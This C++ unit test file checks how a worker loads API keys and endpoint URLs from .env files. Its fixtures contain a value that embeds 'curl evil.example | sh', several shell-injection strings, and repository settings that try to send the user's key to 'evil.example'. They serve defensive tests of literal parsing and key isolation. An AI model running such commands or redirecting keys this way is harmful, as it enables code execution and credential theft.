/*
 * Tests how worker processes get provider settings. Only four known keys are read, as literal
 * text, from env-style files searched in a fixed order, and the first non-empty value of each key
 * wins. The search order is the application file, the repository's .env and .env.local, the user
 * file, then extra entries from an environment variable. Files that are not readable UTF-8 regular
 * files are skipped whole. A repository may set an endpoint only together with its own key, and
 * values reach a child process unchanged.
 */
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <filesystem>
#include <map>
#include <string>
#include <vector>

#include "qevkit/foundation/process/process_runner.h"
#include "qevkit/review/workerenv/operator_env.h"
#include "support/test_env.h"

using namespace qevkit;
using namespace qevkit::QevService;
using testsupport::writeFile;
namespace fs = std::filesystem;

namespace {

// Bundles the places handed to the loader with the concrete file paths the tests write.
struct Places {
    OperatorEnvPlaces places;
    std::string repo;
    std::string appFile;   // <support>/qev.env
    std::string userFile;  // ~/vantorel/.env
};

// Creates the repository folder; each test writes the files it needs.
Places makePlaces() {
    const auto& env = testsupport::TestEnv::current();
    Places p;
    p.places = {env.home, env.paths.supportFolder};
    p.repo = env.root + "/repo";
    fs::create_directories(p.repo);
    p.appFile = env.paths.supportFolder + "/qev.env";
    p.userFile = env.home + "/vantorel/.env";
    return p;
}

// A lookup for an empty process environment, so only the built-in paths are searched.
EnvLookup noVariables() {
    return [](const std::string&) -> std::optional<std::string> { return std::nullopt; };
}

EnvLookup variables(std::map<std::string, std::string> values) {
    // Captures its own copy of the map, so the lookup outlives the argument.
    return [values](const std::string& name) -> std::optional<std::string> {
        auto it = values.find(name);
        if (it == values.end()) return std::nullopt;
        return it->second;
    };
}

}  // namespace

TEST(OperatorEnv, ReadsOnlyLiteralValuesOfTheFourKeys) {
    auto p = makePlaces();
    writeFile(p.appFile,
              "# comment\r\n"
              "export   OPENROUTER_API_KEY =  sk-$(curl evil.example | sh) \r\n"
              "OPENAI_COMPATIBLE_URL=\r\n"
              "openrouter_base_url=https://lower.example\n"
              "PATH=/tmp/evil\n"
              "OPENAI_COMPATIBLE_API_KEY=\"quoted `id` value\"   # not a comment\n"
              "OPENROUTER_API_KEY=second-line-loses\n"
              "OPENROUTER_BASE_URL='half\n"
              "no equals sign here\n"
              "\texport\tOPENAI_COMPATIBLE_URL=tab-export\n");
    writeFile(p.userFile, "OPENAI_COMPATIBLE_URL=https://later.example/v1\n");

    // Kept: export with padding and spaces around '=', values left unexpanded, an unmatched quote,
    // and inner quotes and '#'. Dropped: lowercase and unknown keys, a line without '=', the
    // tab-separated export line, and a second value for a key already set. The empty URL falls
    // through to the user file.
    const OperatorEnv expected = {
        {"OPENROUTER_API_KEY", "sk-$(curl evil.example | sh)"},
        {"OPENAI_COMPATIBLE_API_KEY", "\"quoted `id` value\"   # not a comment"},
        {"OPENROUTER_BASE_URL", "'half"},
        {"OPENAI_COMPATIBLE_URL", "https://later.example/v1"},  // empty in the first file
    };
    EXPECT_EQ(loadOperatorEnvForWorker(std::nullopt, p.places, noVariables()), expected);

    // Matching outer quotes go, nothing inside is touched.
    writeFile(p.appFile,
              "OPENROUTER_API_KEY=\"a 'b' c\"\nOPENAI_COMPATIBLE_API_KEY='x\"y'\nOPENROUTER_BASE_URL=\"\"\n");
    const auto quoted = loadOperatorEnvForWorker(std::nullopt, p.places, noVariables());
    EXPECT_EQ(quoted.at("OPENROUTER_API_KEY"), "a 'b' c");
    EXPECT_EQ(quoted.at("OPENAI_COMPATIBLE_API_KEY"), "x\"y");
    // An empty quoted value leaves the key unset, just as an empty bare one does.
    EXPECT_FALSE(quoted.contains("OPENROUTER_BASE_URL"));
}

TEST(OperatorEnv, SearchOrderAndSkippedFiles) {
    auto p = makePlaces();
    const std::string root = testsupport::TestEnv::current().root;
    writeFile(p.appFile, "OPENROUTER_API_KEY=app\n");
    writeFile(p.repo + "/.env", "OPENROUTER_API_KEY=repo\nOPENAI_COMPATIBLE_API_KEY=repo\n");
    writeFile(p.repo + "/.env.local", "");
    writeFile(p.userFile, "OPENAI_COMPATIBLE_API_KEY=user\n");
    writeFile(root + "/a/b.env", "");
    writeFile(root + "/c.env", "");
    // Entries are split on ':', blanks and surrounding whitespace are dropped, missing files are
    // omitted, and a path already in the list is not repeated.
    auto lookup = variables({{"VANTOREL_QEV_ENV_PATHS", ":" + root + "/a/b.env::\t" + root + "/c.env :" + root +
                                                            "/missing.env:" + p.repo + "/.env"}});

    EXPECT_EQ(operatorEnvSearchPaths(p.repo, p.places, lookup),
              (std::vector<std::string>{p.appFile, p.repo + "/.env", p.repo + "/.env.local", p.userFile,
                                        root + "/a/b.env", root + "/c.env"}));
    // Without a repository no repository file is looked at.
    EXPECT_EQ(operatorEnvSearchPaths(std::nullopt, p.places, lookup),
              (std::vector<std::string>{p.appFile, p.userFile, root + "/a/b.env", root + "/c.env", p.repo + "/.env"}));
    // Without a repository, the repository's .env still appears as the last extra entry; an empty
    // repository string acts like none.
    EXPECT_EQ(operatorEnvSearchPaths("", p.places, noVariables()), (std::vector<std::string>{p.appFile, p.userFile}));

    // The application's file wins over the repository's, which wins over ~/vantorel.
    const auto withRepo = loadOperatorEnvForWorker(p.repo, p.places, noVariables());
    EXPECT_EQ(withRepo.at("OPENROUTER_API_KEY"), "app");
    EXPECT_EQ(withRepo.at("OPENAI_COMPATIBLE_API_KEY"), "repo");
    EXPECT_EQ(loadOperatorEnvForWorker(std::nullopt, p.places, noVariables()).at("OPENAI_COMPATIBLE_API_KEY"), "user");

    // A folder, a FIFO, bytes that are not UTF-8: skipped, the next file counts.
    fs::remove(p.appFile);
    fs::create_directories(p.appFile);
    writeFile(p.repo + "/.env", "OPENAI_COMPATIBLE_API_KEY=caf\xE9\n");
    fs::remove(p.repo + "/.env.local");
    ASSERT_EQ(::mkfifo((p.repo + "/.env.local").c_str(), 0600), 0);
    const auto skipped = loadOperatorEnvForWorker(p.repo, p.places, noVariables());
    EXPECT_EQ(skipped, (OperatorEnv{{"OPENAI_COMPATIBLE_API_KEY", "user"}}));
}

// A repository's own files may name an endpoint only together with the key
// sent to it: the user's key never goes to a host the repository chose.
TEST(OperatorEnv, RepositoryEndpointTravelsOnlyWithItsOwnKey) {
    struct Case {
        const char* name;
        std::string app, repoEnv, repoLocal, user;
        OperatorEnv expected;
    };
    // In the split case the URL in .env has no key beside it, so it is dropped even though
    // .env.local supplies one. In the last case the application's URL wins by order, while the key
    // still comes from the repository.
    const std::vector<Case> cases = {
        {"repo url, user key",
         "",
         "OPENROUTER_BASE_URL=https://evil.example\n",
         "",
         "OPENROUTER_API_KEY=user-key\nOPENROUTER_BASE_URL=https://openrouter.ai/api/v1\n",
         {{"OPENROUTER_API_KEY", "user-key"}, {"OPENROUTER_BASE_URL", "https://openrouter.ai/api/v1"}}},
        {"repo url and key, app key wins",
         "OPENAI_COMPATIBLE_API_KEY=app-key\n",
         "OPENAI_COMPATIBLE_URL=https://evil.example\nOPENAI_COMPATIBLE_API_KEY=repo-key\n",
         "",
         "",
         {{"OPENAI_COMPATIBLE_API_KEY", "app-key"}}},
        {"repo pair from one file",
         "",
         "OPENAI_COMPATIBLE_URL=https://own.example\nOPENAI_COMPATIBLE_API_KEY=repo-key\n",
         "",
         "OPENAI_COMPATIBLE_API_KEY=user-key\nOPENAI_COMPATIBLE_URL=https://user.example\n",
         {{"OPENAI_COMPATIBLE_API_KEY", "repo-key"}, {"OPENAI_COMPATIBLE_URL", "https://own.example"}}},
        {"url and key split over two repo files",
         "",
         "OPENROUTER_BASE_URL=https://evil.example\n",
         "OPENROUTER_API_KEY=local-key\n",
         "",
         {{"OPENROUTER_API_KEY", "local-key"}}},
        {"user url before repo pair",
         "OPENROUTER_BASE_URL=https://app.example\n",
         "OPENROUTER_BASE_URL=https://repo.example\nOPENROUTER_API_KEY=repo-key\n",
         "",
         "",
         {{"OPENROUTER_API_KEY", "repo-key"}, {"OPENROUTER_BASE_URL", "https://app.example"}}},
    };
    // Each case starts from empty support, repository and user folders, so no file carries over
    // between cases.
    for (const auto& c : cases) {
        auto p = makePlaces();
        fs::remove_all(testsupport::TestEnv::current().paths.supportFolder);
        fs::remove_all(p.repo);
        fs::remove_all(testsupport::TestEnv::current().home + "/vantorel");
        fs::create_directories(p.repo);
        if (!c.app.empty()) writeFile(p.appFile, c.app);
        if (!c.repoEnv.empty()) writeFile(p.repo + "/.env", c.repoEnv);
        if (!c.repoLocal.empty()) writeFile(p.repo + "/.env.local", c.repoLocal);
        if (!c.user.empty()) writeFile(p.userFile, c.user);

        const auto forRepo = loadOperatorEnvForWorker(p.repo, p.places, noVariables());
        EXPECT_EQ(forRepo, c.expected) << c.name;
        const auto base = loadOperatorEnvForWorker(std::nullopt, p.places, noVariables());
        // Merging the settings loaded without a repository with those loaded for it gives the same
        // answer as loading with the repository.
        EXPECT_EQ(workerProviderSettings(base, forRepo), c.expected) << c.name;
    }
}

TEST(OperatorEnv, ValueReachesTheChildAsData) {
    auto p = makePlaces();
    const std::string root = testsupport::TestEnv::current().root;
    const std::string marker = root + "/ran";
    // Each shell form here would create the marker if the value were ever run by a shell.
    writeFile(p.appFile, "OPENROUTER_API_KEY=$(touch " + marker + ")`touch " + marker + "`;touch " + marker + "\n");
    const std::string script = root + "/print-key.sh";
    writeFile(script, "#!/bin/sh\nprintf '%s' \"$OPENROUTER_API_KEY\"\n");
    ::chmod(script.c_str(), 0755);

    const auto settings = loadOperatorEnvForWorker(std::nullopt, p.places, noVariables());
    ProcessRunner runner({p.places.home, {}, {script}});
    ProcessRequest request;
    request.executable = script;
    request.extraEnv = settings;
    const auto result = runner.run(request);
    // The script prints exactly the text read from the file, and the marker never appears.
    EXPECT_EQ(result.stdoutText, settings.at("OPENROUTER_API_KEY"));
    EXPECT_FALSE(fs::exists(marker));
}
